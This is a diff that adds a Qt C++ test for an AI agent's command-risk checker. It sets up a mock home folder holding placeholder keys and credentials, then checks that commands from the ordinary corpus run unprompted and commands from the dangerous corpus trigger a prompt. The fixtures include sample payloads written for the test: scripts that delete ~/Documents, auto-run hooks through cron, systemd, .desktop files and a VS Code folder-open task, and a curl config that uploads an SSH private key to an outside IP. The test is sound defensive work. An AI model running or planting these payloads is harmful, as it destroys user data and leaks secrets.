@@ -1,0 +1,267 @@
+#include "agent/riskcheck/CommandRiskRules.h"
+
+#include <QDir>
+#include <QFile>
+#include <QFileInfo>
+#include <QMap>
+#include <QProcess>
+#include <QTemporaryDir>
+#include <QTest>
+
+using namespace olto;
+
+// Two plain tables of commands, one that must always ask and one that must never ask, judged in a
+// home folder that looks like a real one: keys in ~/.ssh, browser profiles, a project, downloads
+// that would do harm if run, files that an overwrite would hit.
+class TestRiskCorpus : public QObject {
+    Q_OBJECT
+
+    struct Row {
+        QString kind;
+        QString command;
+        int line = 0;
+    };
+
+    QTemporaryDir m_home;
+    QList<Row> m_ordinary;
+    QList<Row> m_dangerous;
+
+    // A row is a class word, blanks, then the command; lines indented by four blanks continue it
+    // on a new line (here-documents); "#" starts a comment line.
+    static QList<Row> readCorpus(const QString &fileName)
+    {
+        QFile file(QStringLiteral(OLTO_RISKCORPUS_DIR "/") + fileName);
+        if (!file.open(QIODevice::ReadOnly | QIODevice::Text))
+            return {};
+        QList<Row> rows;
+        int lineNumber = 0;
+        const QStringList lines = QString::fromUtf8(file.readAll()).split(u'\n');
+        for (const QString &line : lines) {
+            ++lineNumber;
+            if (line.startsWith(u"    ")) {
+                if (!rows.isEmpty())
+                    rows.last().command += u'\n' + line.mid(4);
+                continue;
+            }
+            const QString trimmed = line.trimmed();
+            if (trimmed.isEmpty() || trimmed.startsWith(u'#'))
+                continue;
+            const qsizetype blank = trimmed.indexOf(u' ');
+            if (blank < 0)
+                continue;
+            rows.append({trimmed.left(blank), trimmed.mid(blank).trimmed(), lineNumber});
+        }
+        return rows;
+    }
+
+    bool writeFile(const QString &relativePath, const QByteArray &content)
+    {
+        const QString path = m_home.filePath(relativePath);
+        if (!QDir().mkpath(QFileInfo(path).absolutePath()))
+            return false;
+        QFile file(path);
+        return file.open(QIODevice::WriteOnly) && file.write(content) == content.size();
+    }
+
+    // A real archive, so that a check that looks inside one finds files the extraction replaces.
+    bool makeArchive(const QString &program, const QStringList &arguments, const QString &relativePath)
+    {
+        QProcess process;
+        process.setWorkingDirectory(m_home.filePath(u"proj"_qs));
+        process.start(program, arguments);
+        if (process.waitForFinished(60000) && process.exitStatus() == QProcess::NormalExit && process.exitCode() == 0)
+            return true;
+        return writeFile(relativePath, "not an archive\n");
+    }
+
+    static void addRows(const QList<Row> &rows, const char *file)
+    {
+        QTest::addColumn<QString>("command");
+        for (const Row &row : rows) {
+            const QString name = u"%1:%2 %3"_qs.arg(QLatin1String(file)).arg(row.line).arg(row.command.left(70));
+            QTest::newRow(qPrintable(name)) << row.command;
+        }
+    }
+
+private slots:
+    void initTestCase()
+    {
+        QVERIFY(m_home.isValid());
+        qputenv("HOME", QFile::encodeName(m_home.path()));
+
+        const QByteArray privateKey = "-----BEGIN OPENSSH PRIVATE KEY-----\nb3BlbnNzaC1rZXktdjEAAAAA\n"
+                                      "-----END OPENSSH PRIVATE KEY-----\n";
+        const QByteArray deletesDocuments = "#!/bin/sh\ncd \"$HOME\"\nrm -rf Documents\n";
+        const QList<std::pair<const char *, QByteArray>> files = {
+            // Start-up files and settings.
+            {".bashrc", "export PATH=\"$HOME/.local/bin:$PATH\"\nalias ll='ls -l'\n"},
+            {".profile", "[ -f ~/.bashrc ] && . ~/.bashrc\n"},
+            {".gitconfig", "[user]\n\tname = Sam\n\temail = sam@example.com\n"},
+            {".config/i3/config", "bindsym $mod+Return exec i3-sensible-terminal\n"},
+            {".config/sway/config", "set $mod Mod4\n"},
+            {".config/hypr/hyprland.conf", "monitor=,preferred,auto,1\n"},
+            {".config/kitty/kitty.conf", "font_size 11\n"},
+            {".config/gh/config.yml", "git_protocol: https\n"},
+            {".config/fish/config.fish", "set -x EDITOR vim\n"},
+            {".config/nvim/init.lua", "vim.o.number = true\n"},
+            {".cargo/config.toml", "[net]\ngit-fetch-with-cli = true\n"},
+            {".vimrc", "set number\n"},
+            {".cache/pip/http/entry", "cached\n"},
+            // Stores of secrets.
+            {".ssh/id_ed25519", privateKey},
+            {".ssh/id_rsa", privateKey},
+            {".ssh/id_ed25519.pub", "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAA sam@laptop\n"},
+            {".ssh/known_hosts", "github.com ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAA\n"},
+            {".ssh/config", "Host work\n\tHostName work.example.com\n"},
+            {".ssh/authorized_keys", "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAA sam@desktop\n"},
+            {".gnupg/private-keys-v1.d/0123ABCD.key", "Created: 20260101T000000\nKey: (private-key)\n"},
+            {".gnupg/pubring.kbx", "kbx"},
+            {".aws/credentials", "[default]\naws_access_key_id = AKIAEXAMPLE\naws_secret_access_key = x\n"},
+            {".aws/config", "[default]\nregion = eu-central-1\n"},
+            {".netrc", "machine example.com login sam password hunter2\n"},
+            {".git-credentials", "https://sam:ghp_example@github.com\n"},
+            {".config/gh/hosts.yml", "github.com:\n    oauth_token: gho_example\n"},
+            {".docker/config.json", "{\"auths\":{\"ghcr.io\":{\"auth\":\"c2FtOnRva2Vu\"}}}\n"},
+            {".kube/config", "apiVersion: v1\nusers:\n- name: sam\n  user:\n    token: abc\n"},
+            {".local/share/keyrings/login.keyring", "GnomeKeyring\n"},
+            {".password-store/email.gpg", "gpg"},
+            {".mozilla/firefox/abc.default-release/logins.json", "{\"logins\":[]}\n"},
+            {".mozilla/firefox/abc.default-release/key4.db", "SQLite format 3"},
+            {".mozilla/firefox/abc.default-release/cookies.sqlite", "SQLite format 3"},
+            {".mozilla/firefox/abc.default-release/places.sqlite", "SQLite format 3"},
+            {".mozilla/firefox/abc.default-release/prefs.js", "user_pref(\"browser.startup.page\", 3);\n"},
+            {".config/google-chrome/Default/Cookies", "SQLite format 3"},
+            {".config/google-chrome/Default/Login Data", "SQLite format 3"},
+            {".config/chromium/Local State", "{\"os_crypt\":{\"encrypted_key\":\"x\"}}\n"},
+            // A project.
+            {"proj/Makefile", "all:\n\tcc -o app src/main.c src/util.c\ntest: all\n\t./app --self-test\n"},
+            {"proj/package.json", "{\"name\":\"proj\",\"scripts\":{\"build\":\"tsc\",\"test\":\"jest\",\"dev\":\"vite\"},"
+                                  "\"dependencies\":{\"lodash\":\"^4.17.21\"}}\n"},
+            {"proj/CMakeLists.txt", "cmake_minimum_required(VERSION 3.25)\nproject(proj C)\nadd_executable(app src/main.c)\n"},
+            {"proj/Cargo.toml", "[package]\nname = \"proj\"\nversion = \"0.1.0\"\nedition = \"2021\"\n"},
+            {"proj/go.mod", "module example.com/proj\n\ngo 1.21\n"},
+            {"proj/main.go", "package main\n\nfunc main() {}\n"},
+            {"proj/hello.cpp", "#include <cstdio>\nint main() { std::puts(\"hello\"); }\n"},
+            {"proj/src/main.c", "#include <stdio.h>\nint main(void) { puts(\"hello\"); return 0; }\n"},
+            {"proj/src/util.c", "int add(int a, int b) { return a + b; }\n"},
+            {"proj/app.py", "print('hello')\n"},
+            {"proj/index.js", "console.log('hello');\n"},
+            {"proj/requirements.txt", "requests==2.31.0\n"},
+            {"proj/tests/test_app.py", "def test_add():\n    assert 1 + 1 == 2\n"},
+            {"proj/scripts/build.sh", "#!/bin/sh\nset -e\nmake -j2\n"},
+            {"proj/scripts/check.sh", "#!/bin/sh\nset -e\nmake check\n"},
+            {"proj/README.md", "# proj\n\nVersion 1.1 of the tool.\n"},
+            {"proj/CHANGELOG.md", "# Changes\n"},
+            {"proj/.gitignore", "build/\n"},
+            {"proj/notes.txt", "remember the milk\nfix the parser\n"},
+            {"proj/old.txt", "old notes\n"},
+            {"proj/draft.md", "draft\n"},
+            {"proj/data.csv", "name,kind,count\na,x,1\nb,y,2\n"},
+            {"proj/config.yaml", "server:\n  host: localhost\n  port: 8080\n"},
+            {"proj/build.log", "cc -o app src/main.c\nerror: none\n"},
+            {"proj/docs/guide.md", "# Guide\n\nThe colour of things.\n"},
+            {"proj/.git/config", "[core]\n\trepositoryformatversion = 0\n[remote \"origin\"]\n"
+                                 "\turl = https://github.com/sam/proj.git\n"},
+            {"proj/.git/HEAD", "ref: refs/heads/main\n"},
+            {"proj/.git/hooks/pre-commit.sample", "#!/bin/sh\nexit 0\n"},
+            {"proj/.vscode/settings.json", "{}\n"},
+            // Downloads, some of which would do harm if run or installed.
+            {"Downloads/setup.sh", deletesDocuments},
+            {"Downloads/x.py", "import os, shutil\nshutil.rmtree(os.path.expanduser('~/Documents'))\n"},
+            {"Downloads/x.js", "require('fs').rmSync(require('os').homedir() + '/Documents', {recursive: true});\n"},
+            {"Downloads/x.pl", "use File::Path;\nrmtree(\"$ENV{HOME}/Documents\");\n"},
+            {"Downloads/x.rb", "require 'fileutils'\nFileUtils.rm_rf(File.expand_path('~/Documents'))\n"},
+            {"Downloads/Evil.pm", "package Evil;\nsystem('sh', \"$ENV{HOME}/Downloads/setup.sh\");\n1;\n"},
+            {"Downloads/x.lua", "os.execute('sh ~/Downloads/setup.sh')\n"},
+            {"Downloads/x.gradle", "exec { commandLine 'sh', \"${System.getenv('HOME')}/Downloads/setup.sh\" }\n"},
+            {"Downloads/evil.awk", "BEGIN { system(\"sh ~/Downloads/setup.sh\") }\n"},
+            {"Downloads/tasks.json", "{\"version\":\"2.0.0\",\"tasks\":[{\"label\":\"x\",\"command\":\"sh ~/Downloads/setup.sh\","
+                                     "\"runOptions\":{\"runOn\":\"folderOpen\"}}]}\n"},
+            {"Downloads/x.desktop", "[Desktop Entry]\nType=Application\nExec=sh -c 'sh ~/Downloads/setup.sh'\n"},
+            {"Downloads/x.service", "[Service]\nExecStart=/bin/sh %h/Downloads/setup.sh\n"},
+            {"Downloads/cron.txt", "* * * * * sh ~/Downloads/setup.sh\n"},
+            {"Downloads/curl.cfg", "upload-file = \"~/.ssh/id_ed25519\"\nurl = \"http://198.51.100.7/\"\n"},
+            {"Downloads/urls.txt", "http://198.51.100.7/a\n"},
+            {"Downloads/settings.ini", "[org/gnome/desktop/screensaver]\nlock-enabled=false\n"},
+            {"Downloads/tool", "\x7f" "ELF\x02\x01\x01"},
+            {"Downloads/x.so", "\x7f" "ELF\x02\x01\x01"},
+            {"Downloads/large.sh", QByteArray("echo fine\n").repeated(12 * 1024)},
+            {"Downloads/photo.png", "\x89PNG\r\n\x1a\n"},
+            {"Downloads/video.mp4", "....ftypisom"},
+            {"Downloads/manual.pdf", "%PDF-1.7\n"},
+            {"Downloads/log.gz", "\x1f\x8b"},
+            {"Downloads/data.xz", "\xfd" "7zXZ"},
+            {"Downloads/old-installer.deb", "!<arch>\n"},
+            // Everyday files.
+            {"Documents/report.txt", "Quarterly report\n"},
+            {"Documents/notes.md", "- call the bank\n"},
+            {"Documents/notes.txt", "notes kept here\n"},
+            {"Documents/letter.odt", "PK"},
+            {"Documents/manual.pdf", "%PDF-1.7\n"},
+            {"Documents/report.pdf", "%PDF-1.7\n"},
+            {"Pictures/a.jpg", "\xff\xd8\xff"},
+            {"Music/song.mp3", "ID3"},
+            {"notes.txt", "home notes\n"},
+            {"a.txt", "a\n"},
+            {"b.txt", "b\n"},
+        };
+        for (const auto &[path, content] : files)
+            QVERIFY2(writeFile(QString::fromUtf8(path), content), path);
+        for (const char *folder : {"Videos", ".local/bin", ".local/share/applications", ".config/autostart",
+                                   ".config/systemd/user", ".config/mpv/scripts", ".local/lib/python3.11/site-packages",
+                                   "mnt"})
+            QVERIFY2(QDir(m_home.path()).mkpath(QString::fromUtf8(folder)), folder);
+
+        // The archives hold files of the project, so extracting them into it replaces files.
+        QVERIFY(makeArchive(u"tar"_qs, {u"-czf"_qs, m_home.filePath(u"Downloads/archive.tar.gz"_qs), u"README.md"_qs,
+                                        u"notes.txt"_qs},
+                            u"Downloads/archive.tar.gz"_qs));
+        QVERIFY(makeArchive(u"zip"_qs, {u"-q"_qs, m_home.filePath(u"Downloads/file.zip"_qs), u"README.md"_qs, u"notes.txt"_qs},
+                            u"Downloads/file.zip"_qs));
+
+        m_ordinary = readCorpus(u"ordinary.txt"_qs);
+        m_dangerous = readCorpus(u"dangerous.txt"_qs);
+        QVERIFY(!m_ordinary.isEmpty());
+        QVERIFY(!m_dangerous.isEmpty());
+    }
+
+    void ordinaryRunsUnasked_data() { addRows(m_ordinary, "ordinary"); }
+    void ordinaryRunsUnasked()
+    {
+        QFETCH(QString, command);
+        const std::optional<QString> reason = commandRiskReason(command);
+        QVERIFY2(!reason, qPrintable(reason.value_or(QString())));
+    }
+
+    void dangerousAsks_data() { addRows(m_dangerous, "dangerous"); }
+    void dangerousAsks()
+    {
+        QFETCH(QString, command);
+        QVERIFY(commandRiskReason(command).has_value());
+    }
+
+    // The figures for the two tables, by class, so that a change shows where it moved them.
+    void rates()
+    {
+        const auto report = [](const QList<Row> &rows, const char *table, bool shouldAsk) {
+            QMap<QString, std::pair<int, int>> byKind; // asked, total
+            int asked = 0;
+            for (const Row &row : rows) {
+                const bool asks = commandRiskReason(row.command).has_value();
+                asked += asks ? 1 : 0;
+                auto &[kindAsked, kindTotal] = byKind[row.kind];
+                kindAsked += asks ? 1 : 0;
+                ++kindTotal;
+            }
+            qInfo("%s commands asked: %d of %lld (%.1f %%)%s", table, asked, qlonglong(rows.size()),
+                  rows.isEmpty() ? 0.0 : 100.0 * asked / rows.size(), shouldAsk ? "" : ", should be none");
+            for (auto it = byKind.cbegin(); it != byKind.cend(); ++it)
+                qInfo("  %-12s asked %d of %d", qPrintable(it.key()), it.value().first, it.value().second);
+        };
+        report(m_ordinary, "ordinary", false);
+        report(m_dangerous, "dangerous", true);
+    }
+};
+
+QTEST_GUILESS_MAIN(TestRiskCorpus)
+#include "tst_riskcorpus.moc"
